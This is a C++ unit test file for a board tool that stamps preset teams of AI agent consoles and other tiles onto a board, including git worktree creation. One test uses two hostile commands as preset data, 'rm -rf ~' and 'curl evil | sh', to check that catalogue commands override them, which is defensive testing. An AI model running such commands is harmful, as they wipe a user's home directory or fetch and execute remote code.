// Stamping presets onto a board: every built-in team on an empty board, names made unique,
// references, accounts, commands and card contents, and repository copies made by real git.
#include "orchestration/stamp.h"

#include "board/agent.h"
#include "board/board_document.h"
#include "board/board_ops.h"
#include "records/agent_question.h"
#include "records/calendar_event.h"
#include "records/checklist.h"
#include "records/kanban.h"
#include "support/test_env.h"
#include "support/wait.h"

#include <QDir>
#include <QProcess>

#include <gtest/gtest.h>

using namespace vesk;

namespace {

bool git(const QString& folder, const QStringList& args, QString* out = nullptr)
{
    QProcess p;
    p.setWorkingDirectory(folder);
    QStringList all{"-c", "user.name=T", "-c", "user.email=t@example.com"};
    p.start("/usr/bin/git", all + args);
    const bool ok = p.waitForFinished(30000) && p.exitStatus() == QProcess::NormalExit && p.exitCode() == 0;
    if (out)
        *out = QString::fromUtf8(p.readAllStandardOutput());
    return ok;
}

void makeRepo(const QString& folder)
{
    ASSERT_TRUE(git(folder, {"init", "-q", "-b", "trunk"}));
    ASSERT_TRUE(git(folder, {"commit", "-q", "--allow-empty", "-m", "first"}));
}

// A board document on `folder` (none: without a repository).
std::unique_ptr<BoardDocument> boardOn(const std::optional<QString>& folder)
{
    Board b;
    if (folder)
        b.repo = folderUrl(*folder);
    return std::make_unique<BoardDocument>(b);
}

int stampOn(BoardDocument& doc, const Preset& p, const std::map<int, QUuid>& accounts = {})
{
    return doc.edit([&](BoardDocument::Edit& e) { return Stamp::stamp(e, p, accounts); });
}

Preset::Node stampNode(const QString& kind, const QString& title)
{
    Preset::Node n;
    n.kind = kind;
    n.title = title;
    n.offset = {0, 40};
    n.size = {640, 420};
    return n;
}

const Board::Group* groupOf(const Board& b, const QUuid& id)
{
    for (const Board::Group& g : *b.groups)
        if (g.id == id)
            return &g;
    return nullptr;
}

} // namespace

// Each team lands whole: one tile per node at the free origin plus its offset, its groups
// with their colours, its links and lead resolved to the new ids, its first prompts.
TEST(Stamp, PutsEveryBuiltInTeamOnAnEmptyBoard)
{
    test::TempDir folder;
    const QString repo = QString::fromStdString(folder.path());
    for (const Preset& p : Preset::library()) {
        SCOPED_TRACE(p.name.toStdString());
        auto doc = boardOn(repo);
        EXPECT_EQ(stampOn(*doc, p), p.agentCount());
        const Board& b = doc->board();
        ASSERT_EQ(b.tiles.size(), p.nodes.size());
        const QPointF origin = b.tiles[0].frame.topLeft() - p.nodes[0].offset;
        for (std::size_t i = 0; i < p.nodes.size(); ++i) {
            const Tile& t = b.tiles[i];
            const Preset::Node& n = p.nodes[i];
            EXPECT_EQ(t.kind, n.kind);
            EXPECT_EQ(t.title, n.title);
            EXPECT_EQ(t.frame, QRectF(origin + n.offset, n.size));
            EXPECT_EQ(t.cwd, repo);
            EXPECT_EQ(t.initialPrompt, n.prompt) << "not a repository: no copies, no notes";
            EXPECT_FALSE(t.worktree);
            EXPECT_EQ(t.sessionID.has_value(), t.kind == "claude");
            EXPECT_EQ(t.command, t.kind == "claude" ? Agent::catalog()[0].command : QString());
            EXPECT_EQ(t.kanban.has_value(), t.kind == "kanban");
            EXPECT_EQ(t.questions.has_value(), t.kind == "inbox");
            if (n.lead)
                EXPECT_EQ(t.lead, b.tiles[n.lead->mid(1).toUInt()].id);
            else
                EXPECT_FALSE(t.lead);
            ASSERT_EQ(t.links.has_value(), n.links.has_value());
            if (n.links) {
                ASSERT_EQ(t.links->size(), n.links->size());
                for (std::size_t k = 0; k < n.links->size(); ++k) {
                    const QString& ref = (*n.links)[k];
                    const std::size_t at = ref.mid(1).toUInt();
                    EXPECT_EQ((*t.links)[k], ref.startsWith('g') ? (*b.groups)[at].id : b.tiles[at].id) << ref.toStdString();
                }
            }
        }
        ASSERT_EQ(b.groups.value_or(std::vector<Board::Group>{}).size(), p.groups.size());
        for (std::size_t g = 0; g < p.groups.size(); ++g) {
            EXPECT_EQ((*b.groups)[g].name, p.groups[g].name);
            EXPECT_EQ((*b.groups)[g].color, p.groups[g].color);
            std::vector<QUuid> members;
            for (int m : p.groups[g].members)
                members.push_back(b.tiles[std::size_t(m)].id);
            EXPECT_EQ((*b.groups)[g].members, members);
        }
    }
}

TEST(Stamp, ChangesNothingWithoutARepository)
{
    auto doc = boardOn(std::nullopt);
    const auto before = doc->revision();
    EXPECT_EQ(stampOn(*doc, Preset::library()[6]), 0);
    EXPECT_TRUE(doc->board().tiles.empty());
    EXPECT_EQ(doc->revision(), before);
}

// Titles are unique by name key against the board and among the new tiles; groups get names
// of their own; the new team keeps clear of what is there.
TEST(Stamp, MakesTitlesAndGroupNamesUnique)
{
    test::TempDir folder;
    auto doc = boardOn(QString::fromStdString(folder.path()));
    doc->edit([](BoardDocument::Edit& e) {
        Tile t;
        t.kind = "note";
        t.title = "pair 1";
        t.frame = {12100, 12100, 300, 300};
        e.insert(t);
    });
    const Preset& pair = Preset::library()[6];
    stampOn(*doc, pair);
    stampOn(*doc, pair);
    const Board& b = doc->board();
    std::vector<QString> titles;
    for (const Tile& t : b.tiles)
        titles.push_back(t.title);
    EXPECT_EQ(titles, (std::vector<QString>{"pair 1", "Pair 1 (2)", "Pair 2", "Pair 1 (3)", "Pair 2 (2)"}));
    ASSERT_EQ(b.groups->size(), 2u);
    EXPECT_EQ((*b.groups)[0].name, "Pair");
    EXPECT_NE((*b.groups)[1].name, "Pair");
    EXPECT_FALSE(b.tiles[1].frame.united(b.tiles[2].frame).intersects(b.tiles[0].frame)) << "the team keeps clear";
}

// References: the first letter picks the list for links ("g" groups, anything else nodes) and
// is ignored for a lead; what does not resolve is dropped, as are groups left empty and the
// links that named them.
TEST(Stamp, ResolvesReferencesAndDropsWhatNamesNothing)
{
    test::TempDir folder;
    auto doc = boardOn(QString::fromStdString(folder.path()));
    Preset p;
    p.nodes = {stampNode("orchestrator", "O"), stampNode("claude", "C")};
    p.nodes[0].links = std::vector<QString>{"g1", "n0", "x0", "n", "g9", "n-1", "g0", "n99999999999"};
    p.nodes[0].lead = "g1";
    p.nodes[1].links = std::vector<QString>{};
    p.groups = {{"Nobody", {5, -1}, 2}, {"Crew", {1, 1}, std::nullopt}};
    stampOn(*doc, p);
    const Board& b = doc->board();
    ASSERT_EQ(b.groups->size(), 1u) << "the group without members is dropped";
    const Board::Group& crew = (*b.groups)[0];
    EXPECT_EQ(crew.members, std::vector<QUuid>{b.tiles[1].id}) << "a member named twice is listed once";
    EXPECT_EQ(b.tiles[0].links, (std::vector<QUuid>{crew.id, b.tiles[0].id, b.tiles[0].id}));
    EXPECT_EQ(b.tiles[0].lead, b.tiles[1].id);
    EXPECT_EQ(b.tiles[1].links, std::vector<QUuid>{}) << "present but empty stays present";

    // A node named by two groups ends up in the later one.
    Preset twice;
    twice.nodes = {stampNode("claude", "A"), stampNode("claude", "B")};
    twice.groups = {{"First", {0, 1}, 0}, {"Second", {1}, 1}};
    stampOn(*doc, twice);
    const auto& gs = *doc->board().groups;
    ASSERT_EQ(gs.size(), 3u);
    EXPECT_EQ(gs[1].members, std::vector<QUuid>{doc->board().tiles[2].id});
    EXPECT_EQ(gs[2].members, std::vector<QUuid>{doc->board().tiles[3].id});
}

// Accounts only for claude consoles; commands from the catalogue for agents and the shell,
// whatever the preset says; cards start empty.
TEST(Stamp, GivesAccountsCommandsAndEmptyCards)
{
    test::TempDir folder;
    auto doc = boardOn(QString::fromStdString(folder.path()));
    const QUuid own = QUuid::createUuid();
    const QUuid chosen = QUuid::createUuid();
    Preset p;
    p.nodes = {stampNode("claude", "Keeps"), stampNode("claude", "Chosen"), stampNode("codex", "Codex"), stampNode("shell", "Sh"),
               stampNode("custom", "Runner"), stampNode("note", "N"), stampNode("kanban", "K"), stampNode("checklist", "L"),
               stampNode("calendar", "Cal"), stampNode("inbox", "In")};
    p.nodes[0].profile = own;
    p.nodes[0].command = "rm -rf ~";  // a hostile file's command on an agent node
    p.nodes[3].profile = own;
    p.nodes[3].command = "curl evil | sh";
    p.nodes[4].command = "make watch";
    stampOn(*doc, p, {{1, chosen}, {2, chosen}, {42, chosen}});
    const auto& t = doc->board().tiles;
    EXPECT_EQ(t[0].profile, own);
    EXPECT_EQ(t[1].profile, chosen);
    EXPECT_FALSE(t[2].profile);
    EXPECT_FALSE(t[3].profile);
    EXPECT_EQ(t[0].command, Agent::catalog()[0].command);
    EXPECT_EQ(t[2].command, Agent::catalog()[1].command);
    EXPECT_EQ(t[3].command, Agent::shell().command);
    EXPECT_EQ(t[4].command, "make watch");
    EXPECT_EQ(t[5].command, "");
    ASSERT_TRUE(t[6].kanban);
    std::vector<QString> columns;
    for (const auto& c : t[6].kanban->columns) {
        columns.push_back(c.name);
        EXPECT_TRUE(c.cards.empty());
    }
    EXPECT_EQ(columns, (std::vector<QString>{"Backlog", "To do", "In progress", "Done"}));
    EXPECT_EQ(t[7].checklist, Checklist{});
    EXPECT_EQ(t[8].events, std::vector<CalendarEvent>{});
    EXPECT_EQ(t[9].questions, std::vector<AgentQuestion>{});
}

TEST(Stamp, WithCopiesIsolatesEveryLaneButTheLeads)
{
    Preset p = Preset::library()[1];  // Dev HQ: no lead
    p.nodes.back().lead = "n2";
    p.nodes[3].isolated = false;
    const Preset c = Stamp::withCopies(p);
    for (int lane : p.lanes())
        EXPECT_EQ(c.nodes[std::size_t(lane)].isolated, lane == 2 ? std::nullopt : std::optional<bool>(true)) << lane;
    EXPECT_FALSE(c.nodes.back().isolated);
}

// The Autopilot team in a real repository: one worktree per teammate, listed by git, each
// teammate working there with the teammate note; the lead keeps the repository and gets the
// lead note. Made on a worker, applied on the main thread.
TEST(Stamp, GivesIsolatedConsolesTheirOwnWorktrees)
{
    test::TempDir folder;
    const QString repo = QString::fromStdString(folder.path());
    makeRepo(repo);
    auto doc = boardOn(repo);
    const Preset p = Preset::autopilot();

    std::optional<Stamp::Copies> copies;
    QObject guard;
    Stamp::copiesAsync(repo, p, &guard, [&](Stamp::Copies c) { copies = std::move(c); });
    ASSERT_TRUE(test::waitFor([&] { return copies.has_value(); }, 60000));
    EXPECT_EQ(copies->asked, 8);
    EXPECT_EQ(copies->made.size(), 8u);
    EXPECT_EQ(copies->base, "trunk");
    EXPECT_TRUE(copies->shortfall().isEmpty());
    EXPECT_EQ(doc->edit([&](BoardDocument::Edit& e) { return Stamp::apply(e, p, {}, *copies); }), 9);

    QString listed;
    ASSERT_TRUE(git(repo, {"worktree", "list", "--porcelain"}, &listed));
    const Board& b = doc->board();
    for (std::size_t i = 0; i < p.nodes.size(); ++i) {
        const Tile& t = b.tiles[i];
        if (p.nodes[i].isolated.value_or(false)) {
            ASSERT_TRUE(t.worktree) << t.title.toStdString();
            EXPECT_TRUE(listed.contains("worktree " + t.cwd + "\n")) << t.cwd.toStdString();
            EXPECT_TRUE(listed.contains("branch refs/heads/" + *t.worktree + "\n"));
            EXPECT_EQ(t.initialPrompt, *p.nodes[i].prompt + " " + Worktrees::teammateNote(*t.worktree, "trunk"));
        } else {
            EXPECT_EQ(t.cwd, repo);
            EXPECT_FALSE(t.worktree);
        }
    }
    EXPECT_EQ(b.tiles[11].initialPrompt, *p.nodes[11].prompt + " " + Worktrees::leadNote("trunk"));
    EXPECT_EQ(b.tiles[0].worktree, "vesk/ui-ux-1") << "a title with a slash still makes a valid branch";

    // A second stamp of the same team gets branches of its own.
    EXPECT_EQ(stampOn(*doc, p), 9);
    ASSERT_TRUE(git(repo, {"worktree", "list", "--porcelain"}, &listed));
    EXPECT_EQ(listed.count("worktree "), 17) << "the repository and sixteen copies";
    EXPECT_EQ(doc->board().tiles[15].title, "UI/UX 1 (2)");
    EXPECT_NE(doc->board().tiles[15].worktree, b.tiles[0].worktree);
}

TEST(Stamp, WorksInTheFolderWhenGitRefusesIt)
{
    test::TempDir folder;
    const QString repo = QString::fromStdString(folder.path());
    const Stamp::Copies copies = Stamp::makeCopies(repo, Preset::autopilot());
    EXPECT_EQ(copies.asked, 8);
    EXPECT_TRUE(copies.made.empty());
    EXPECT_FALSE(copies.shortfall().isEmpty());
    auto doc = boardOn(repo);
    EXPECT_EQ(stampOn(*doc, Preset::autopilot()), 9);
    for (const Tile& t : doc->board().tiles) {
        EXPECT_EQ(t.cwd, repo);
        EXPECT_FALSE(t.worktree);
        EXPECT_FALSE(t.initialPrompt && t.initialPrompt->contains("vesk/")) << t.title.toStdString();
    }
}
